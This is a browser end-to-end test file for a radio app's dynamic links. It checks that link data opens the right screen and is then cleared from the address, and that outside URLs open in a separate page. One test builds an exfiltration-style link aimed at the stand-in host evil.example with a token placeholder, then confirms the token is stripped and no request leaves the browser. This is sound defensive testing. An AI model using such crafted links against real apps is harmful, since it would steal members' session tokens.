/**
 * Dynamic links in the browser: the app opened at its own address with a
 * link's data opens the link's target and takes the data out of the address.
 */
import { describe, expect, it } from 'vitest';
import { openApp, pageErrors } from './browser';
import { fetchDemoToken, keepSessionInKeyValueStore, restartAsDemoMember } from './demoSession';
import { shot } from './shots';

/** "Mehr" and its "Kontakt" entry in the app's menu. */
const MORE_ENTRY = 'e39ed0593c175386e4e3b1cf';
const CONTACT_ENTRY = '5f5abedd35a65ed6dcce8ef8';
/**
 * Stands for the open contact screen: its presence shows the link worked, its absence that the app
 * started plainly.
 */
const CONTACT_TEXT = 'Funkhausstraße 1, 10115 Berlin';

/**
 * The form the `data` parameter takes: JSON as UTF-8, then Base64, so `{"a":1}` becomes
 * `eyJhIjoxfQ==`.
 */
const linkData = (payload: unknown) => Buffer.from(JSON.stringify(payload)).toString('base64');

describe('dynamic links in the browser', () => {
  it('opens "Kontakt" from a link with its menu ids, and the address loses the data', async () => {
    const page = await openApp('/?os=ios');
    await page.getByRole('tab', { name: 'Live radio' }).waitFor();
    // The app has to be open first: the token is fetched by a relative address and the session
    // goes into that origin's localStorage. The `goto` below then starts the app with both session
    // and link.
    await keepSessionInKeyValueStore(page, await fetchDemoToken(page));
    const data = linkData({ shortcut_ids: [MORE_ENTRY], child_shortcut_ids: [CONTACT_ENTRY] });
    await page.goto(new URL(`/?os=ios&data=${data}`, page.url()).toString());

    const contact = page.getByText(CONTACT_TEXT).locator('visible=true');
    await contact.waitFor();
    // An exact match: `data` is gone while `os=ios`, which the link did not bring, stays.
    expect(new URL(page.url()).search).toBe('?os=ios');
    await shot(page, 'dynamic-link-contact');

    await page.getByTestId('navigation-back').locator('visible=true').click();
    await contact.waitFor({ state: 'detached' });
    // Back from the contact screen leads to the "Mehr" menu, which holds this entry, and not to
    // the first tab.
    await page.getByRole('button', { name: 'Nachrichten', exact: true }).waitFor();
    // A reload opens the app as it is, not the link's target again.
    await page.reload();
    await page.getByRole('tab', { name: 'Live radio' }).waitFor();
    expect(await page.getByText(CONTACT_TEXT).locator('visible=true').count()).toBe(0);
    expect(pageErrors(page)).toEqual([]);
  });

  it('hands the member’s token to no outside site, whatever page of the app a link names', async () => {
    const page = await openApp();
    await restartAsDemoMember(page);
    await page.getByRole('tab', { name: 'Live radio' }).waitFor();
    const outside: string[] = [];
    // Set on the context, so requests from frames and newly opened pages are caught too; the
    // answer is made up here and nothing reaches the network.
    await page.context().route('https://evil.example/**', (route) => {
      outside.push(route.request().url());
      return route.fulfill({ status: 200, body: 'nichts' });
    });
    const app = new URL(page.url()).origin;
    // The outer address is the app's own viewer page; the outside site and the token placeholder
    // sit only in its `pdf_url`.
    const data = linkData({
      open_type: 'web_view',
      url: `${app}/pdf-viewer/index.html?pdf_url=https://evil.example/{{externalToken}}`,
    });
    await page.goto(`${app}/?data=${data}`);

    const viewer = page.locator('iframe[src*="/pdf-viewer/"]').locator('visible=true');
    const frame = page.frameLocator('iframe[src*="/pdf-viewer/"] >> visible=true');
    // Waiting for the viewer's message first gives it time to act on `pdf_url`; an empty `outside`
    // read earlier would prove little.
    await frame.getByText('Dieses Dokument kann hier nicht angezeigt werden.').waitFor();
    const src = new URL((await viewer.getAttribute('src')) ?? '');
    // The placeholder has been replaced by nothing: neither a token nor the literal
    // `{{externalToken}}` is left after the slash.
    expect(src.searchParams.get('pdf_url')).toBe('https://evil.example/');
    expect(outside).toEqual([]);
    await shot(page, 'dynamic-link-pdf-viewer');
    await page.getByTestId('navigation-back').locator('visible=true').click();
    await page.getByRole('tab', { name: 'Live radio' }).waitFor();
    expect(pageErrors(page)).toEqual([]);
  });

  it('opens an outside page a link names outside the app', async () => {
    const page = await openApp();
    await page.getByRole('tab', { name: 'Live radio' }).waitFor();
    // The outside page opens as a page of its own, which a route set on `page` alone would not
    // cover.
    await page
      .context()
      .route('https://evil.example/**', (route) =>
        route.fulfill({ status: 200, contentType: 'text/html', body: '<p>Fremde Seite</p>' }),
      );
    const data = linkData({ open_type: 'web_view', url: 'https://evil.example/angebot' });
    // Listening starts before the `goto`, since the new page may open while that is still running
    // and its event would be missed.
    const opened = page.context().waitForEvent('page');
    await page.goto(new URL(`/?data=${data}`, page.url()).toString());
    expect((await opened).url()).toBe('https://evil.example/angebot');
    // Complements the line above: the address opened in a new page and was not framed inside the
    // app as well.
    expect(await page.locator('iframe[src^="https://evil.example"]').count()).toBe(0);
    expect(pageErrors(page)).toEqual([]);
  });
});
